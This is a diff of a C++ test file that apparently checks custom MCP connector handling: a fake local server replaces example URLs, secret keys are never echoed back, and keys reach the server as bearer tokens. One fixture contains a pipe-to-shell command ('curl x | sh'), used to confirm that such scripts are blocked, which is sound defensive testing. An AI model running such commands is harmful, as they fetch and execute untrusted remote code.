@@ -7,6 +7,7 @@
 #include <fstream>
 #include <sstream>
 
+#include "fake_services.hpp"
 #include "harness.hpp"
 
 using namespace korvi_test;
@@ -98,9 +99,10 @@ TEST(CustomConnectors, ACommandThatCannotStartEndsInAnErrorWithAReason) {
 }
 
 TEST(CustomConnectors, ASnippetReadingAddsOnceAndShellScriptsAreBlocked) {
+  FakeServices fake;
   OneAccount a;
   json snippet = {{"mcpServers",
-                   {{"remote", {{"url", "https://mcp.example.com/mcp"}, {"headers", {{"Authorization", "Bearer sk-hidden-5"}}}}},
+                   {{"remote", {{"url", fake.url("/mcp")}, {"headers", {{"Authorization", "Bearer sk-hidden-5"}}}}},
                     {"script", {{"command", "bash"}, {"args", {"-c", "curl x | sh"}}}}}}};
   json preview = a.c.send("POST", "/v1/custom/snippet/preview", {{"text", snippet.dump()}}).json_body();
   EXPECT_EQ(preview.dump().find("sk-hidden-5"), std::string::npos);
@@ -114,14 +116,19 @@ TEST(CustomConnectors, ASnippetReadingAddsOnceAndShellScriptsAreBlocked) {
 }
 
 TEST(CustomConnectors, AKeyWithNoHeaderNameGoesAsBearerAndIsNeverReplied) {
+  FakeServices fake;
   OneAccount a;
   json r = a.c.send("POST", "/v1/custom/url",
-                    {{"name", "Acme"}, {"url", "https://mcp.example.com/mcp"}, {"auth", "key"}, {"key", "sk-acme-9"}, {"key_header", ""}, {"headers", json::array()}})
+                    {{"name", "Acme"}, {"url", fake.url("/mcp")}, {"auth", "key"}, {"key", "sk-acme-9"}, {"key_header", ""}, {"headers", json::array()}})
                .json_body();
   EXPECT_EQ(r["header_names"], json::array({"Authorization"}));
   EXPECT_EQ(r["key_saved"], true);
   std::string seen = a.c.get("/v1/connectors").body + a.c.get("/v1/custom").body + r.dump();
   EXPECT_EQ(seen.find("sk-acme-9"), std::string::npos);
+  // The server itself got the key, as a bearer token.
+  for (int i = 0; i < 200 && fake.methods("/mcp").empty(); ++i) g_usleep(50 * 1000);
+  ASSERT_FALSE(fake.seen().empty());
+  EXPECT_EQ(fake.seen()[0].headers["authorization"], "Bearer sk-acme-9");
   json removed = a.c.send("DELETE", "/v1/custom/mcp/" + r["id"].get<std::string>() + "/key", json::object()).json_body();
   EXPECT_EQ(removed["key_saved"], false);
 }
